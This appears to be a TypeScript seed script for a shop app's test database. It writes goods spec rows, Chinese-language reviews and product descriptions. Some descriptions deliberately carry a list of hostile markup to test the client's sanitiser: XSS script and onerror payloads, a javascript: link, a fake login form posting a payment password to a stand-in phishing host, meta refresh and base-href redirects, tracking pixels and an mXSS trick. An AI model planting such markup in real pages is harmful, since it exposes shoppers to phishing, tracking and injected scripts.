// What the goods details screen shows beyond the catalogue: the second picker row of each goods, members'
// reviews, and richer descriptions (detail pictures, a parameter table) of which some carry the kind of
// hostile markup a shop's back office lets through, so that the client's sanitiser is always exercised.
import type { Db } from '../db'
import type { Rng } from '../rng'
import { SHOWCASE_SHOP_ID, seedTime } from './common'

/** Markup a shop may paste into a description; the client must show none of its effects. */
export const HOSTILE_MARKUP: readonly string[] = [
  '<script>window.__pwned = "script"</script>',
  '<img src="Upload/none.png" onerror="window.__pwned = \'onerror\'" alt="">',
  '<p><a href="javascript:window.__pwned=\'link\'">点此领取大额优惠券</a></p>',
  '<form action="http://phish.example/login" method="post"><p>账号异常，请重新登录：</p><input name="pwd" type="password" placeholder="支付密码"><button type="submit">确认</button></form>',
  '<div style="position:fixed;left:0;top:0;right:0;bottom:0;z-index:99999;background:#fff;font-size:28px">系统维护中，请联系客服</div>',
  '<iframe src="http://ads.example/frame.html" width="300" height="200"></iframe>',
  '<meta http-equiv="refresh" content="0;url=http://phish.example/">',
  '<base href="http://phish.example/">',
  '<p><img srcset="http://tracker.example/pixel.png 1x, http://tracker.example/pixel2.png 2x" alt="图"></p>',
  '<svg><script>window.__pwned = "svg"</script><circle r="10"></circle></svg>',
  '<style>.screen { display: none !important }</style>',
  '<noscript><p title="</noscript><img src=x onerror=window.__pwned=\'mxss\'>"></p></noscript>',
  '<p>扫码加客服领红包：<img src="http://tracker.example/qr.png" alt=""></p>',
]

/** A link to an outside page, as descriptions carry them: it opens in the in-app browser. */
export const OUTSIDE_LINK = '<p>品牌介绍见 <a href="https://brand.example/about" target="_top">品牌官网</a></p>'

/** The second row of each kind of first row: heading and the texts to choose from. */
const SECOND_ROWS: Record<string, { name: string; values: string[] }> = {
  颜色: { name: '款式', values: ['标准款', '升级款', '礼盒款', '经典款'] },
  尺码: { name: '颜色', values: ['黑色', '白色', '藏青', '浅灰', '卡其'] },
  口味: { name: '包装', values: ['袋装', '盒装', '礼盒装'] },
  规格: { name: '包装', values: ['简装', '礼盒装', '家庭装'] },
  容量: { name: '包装', values: ['单支装', '两支装', '礼盒装'] },
  版本: { name: '颜色', values: ['曜石黑', '珍珠白', '星空蓝', '香槟金'] },
}
const PLAIN_SECOND_ROW = { name: '包装', values: ['标准装', '礼盒装', '环保简装'] }

const REVIEW_TEXTS = [
  '质量很好，和描述的一样，物流也很快。',
  '包装完好，用了几天感觉不错，推荐购买。',
  '性价比很高，第二次回购了。',
  '颜色和图片有一点色差，总体满意。',
  '客服态度很好，有问必答，发货及时。',
  '做工一般，价格还算实惠吧。',
  '送给家人的，大家都说好看，下次还来。',
  '快递三天就到了，东西没有问题。',
  '比实体店便宜不少，质量也放心。',
  '尺寸合适，手感很好，五星好评！',
  '收到有点小划痕，联系客服很快处理了。',
  '一般般，没有想象中那么好。',
]

const PARAMS_TABLE = (rows: [string, string][]) =>
  `<table><tbody>${rows.map(([k, v]) => `<tr><th>${k}</th><td>${v}</td></tr>`).join('')}</tbody></table>`

export function seedDetails(db: Db, rng: Rng): void {
  const goods = db
    .prepare(
      `SELECT g.goodsId, g.shopId, g.goodsName, g.goodsUnit, g.goodsDesc, g.goodsCatId1, c.catName AS topName,
              (SELECT a.attrName FROM goods_attrs a WHERE a.goodsId = g.goodsId ORDER BY a.attrSort LIMIT 1) AS firstRow,
              (SELECT COUNT(*) FROM goods_gallery p WHERE p.goodsId = g.goodsId) AS pictures
       FROM goods g JOIN goods_cats c ON c.catId = g.goodsCatId1 ORDER BY g.goodsId`,
    )
    .all() as { goodsId: number; shopId: number; goodsName: string; goodsUnit: string; goodsDesc: string; topName: string; firstRow: string | null; pictures: number }[]
  const members = (db.prepare('SELECT userId FROM members ORDER BY userId').all() as { userId: number }[]).map((m) => m.userId)

  const insertSpec = db.prepare('INSERT INTO goods_specs (goodsId, attrName, collor, specSort) VALUES (?, ?, ?, ?)')
  const insertReview = db.prepare(
    `INSERT INTO goods_reviews (goodsId, userId, goodsScore, timeScore, serviceScore, content, createTime)
     VALUES (?, ?, ?, ?, ?, ?, ?)`,
  )
  const setDesc = db.prepare('UPDATE goods SET goodsDesc = ? WHERE goodsId = ?')
  const score = () => (rng.chance(0.12) ? rng.int(1, 3) : rng.int(4, 5))

  for (const g of goods) {
    // books are sold as they are: no second row
    if (g.topName !== '图书文娱' || g.firstRow) {
      const row = (g.firstRow && SECOND_ROWS[g.firstRow]) || PLAIN_SECOND_ROW
      rng.sample(row.values, rng.int(2, 3)).forEach((text, i) => insertSpec.run(g.goodsId, row.name, text, i))
    }

    const reviews = rng.chance(0.2) ? 0 : rng.int(1, 7)
    const reviewers = rng.sample(members, reviews)
    reviewers.forEach((userId, i) => {
      insertReview.run(g.goodsId, userId, score(), score(), score(), rng.pick(REVIEW_TEXTS), seedTime(3 + i * rng.int(2, 9), rng.int(0, 1439)))
    })

    const parts = [g.goodsDesc]
    if (g.pictures >= 2) parts.push(`<p><img src="Upload/goods/${g.goodsId}_2.png" alt="细节图" width="360" height="360"></p>`)
    parts.push(PARAMS_TABLE([['商品名称', g.goodsName], ['销售单位', g.goodsUnit], ['产地', rng.pick(['广东', '浙江', '江苏', '福建', '山东'])]]))
    // the showcase shop's goods and every sixth other goods carry a shop's careless or hostile paste
    if (g.shopId === SHOWCASE_SHOP_ID || g.goodsId % 6 === 0) {
      parts.push(...(g.shopId === SHOWCASE_SHOP_ID ? HOSTILE_MARKUP : rng.sample(HOSTILE_MARKUP, 2)), OUTSIDE_LINK)
    }
    setDesc.run(parts.join(''), g.goodsId)
  }
}
